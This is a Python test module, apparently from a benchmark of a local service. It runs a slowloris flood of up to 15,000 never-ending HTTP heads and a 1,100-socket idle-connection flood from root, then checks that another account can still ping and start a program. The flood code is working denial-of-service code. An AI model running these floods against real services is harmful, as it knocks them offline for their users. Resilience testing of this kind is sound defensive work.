"""Attacks by the number of connections: thousands of heads that never end, and
one account holding more idle connections than its share while another account
pings and starts the allowed program."""

import json
import socket
import time

import benchlib

from .common import HOST, NOBODY, PORT, Attack, build_note, curl_as_nobody

TITLE = "connection floods: slowloris heads, idle connections of one caller"


def raise_own_descriptor_limit():
    import resource
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    if soft < hard:
        resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    return resource.getrlimit(resource.RLIMIT_NOFILE)[0]


def attack_slowloris(ctx, out):
    limit = raise_own_descriptor_limit()
    want = min(15000, limit - 200)
    socks, failed = [], 0
    began = time.monotonic()
    for _ in range(want):
        try:
            sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
            sock.setblocking(False)
            sock.connect_ex((HOST, PORT))
            socks.append(sock)
        except OSError:
            failed += 1
    time.sleep(0.5)
    for sock in socks:
        try:
            sock.send(b"GET /ping HTTP/1.1\r\nHost: 127.0.0.1\r\nX-Slow: ")
        except OSError:
            pass
    out.note(f"{len(socks)} connections opened in {time.monotonic() - began:.1f} s "
             f"(own descriptor limit {limit}), {failed} failed; each sent a head that never ends")
    hold_until = time.monotonic() + ctx.args.hold_seconds
    while time.monotonic() < hold_until:
        for sock in socks[::50]:
            try:
                sock.send(b"a")
            except OSError:
                pass
        time.sleep(1)
    closed = 0
    for sock in socks:
        try:
            if sock.recv(1) == b"":
                closed += 1
        except BlockingIOError:
            pass
        except OSError:
            closed += 1
    status, _text, took = curl_as_nobody("GET", "/ping")
    out.note(f"{closed} of {len(socks)} closed by the service (the rest: within root's cap, or "
             f"still in the kernel's accept queue); during: GET /ping as uid {NOBODY}: {status} in "
             f"{took * 1e3:.0f} ms (goal 200), as root (the flooding account, at its cap with every "
             f"connection busy, so refused by design): {ping_once()}")
    for sock in socks:
        sock.close()
    out.extra["left_at"] = time.monotonic()


def ping_once(timeout=5):
    began = time.monotonic()
    try:
        status, _ = benchlib.Client(timeout=timeout).request("GET", "/ping")
        return f"{status} in {(time.monotonic() - began) * 1e3:.0f} ms"
    except Exception as error:  # noqa: BLE001
        return f"failed ({error.__class__.__name__}) after {(time.monotonic() - began):.1f} s"


def attack_idle_flood(ctx, out):
    out.note(build_note(ctx, True))
    raise_own_descriptor_limit()
    socks = []
    for _ in range(1100):
        try:
            socks.append(socket.create_connection((HOST, PORT), timeout=5))
        except OSError:
            break
    time.sleep(1)
    closed = 0
    for sock in socks:
        sock.setblocking(False)
        try:
            if sock.recv(1) == b"":
                closed += 1
        except BlockingIOError:
            pass
        except OSError:
            closed += 1
    out.note(f"root opened {len(socks)} idle connections; the service closed {closed} of them")
    status, text, took = curl_as_nobody("GET", "/ping")
    out.note(f"uid {NOBODY}: GET /ping: {status} in {took * 1e3:.0f} ms (goal: 200)")
    out.extra["other_ping"] = status
    body = json.dumps({"path": ctx.core, "arg": "sleep:forever"})
    status, text, took = curl_as_nobody("POST", "/start", body)
    out.note(f"uid {NOBODY}: POST /start of the allowed program: {status} {text[:100]!r} in "
             f"{took * 1e3:.0f} ms (goal: 200, empty)")
    out.extra["other_start"] = (status, text)
    out.note(f"root: GET /ping on a new connection: {ping_once()}")
    for sock in socks:
        sock.close()
    out.extra["left_at"] = time.monotonic()


def idle_flood_goal(out):
    return out.extra.get("other_ping") == 200 and out.extra.get("other_start") == (200, "")


ATTACKS = {
    10: Attack(title="15,000 slowloris connections, then gone", run=attack_slowloris),
    11: Attack(title="1,100 idle connections of one caller; another pings, starts",
               run=attack_idle_flood, goal=idle_flood_goal, needs_any_caller=True),
}
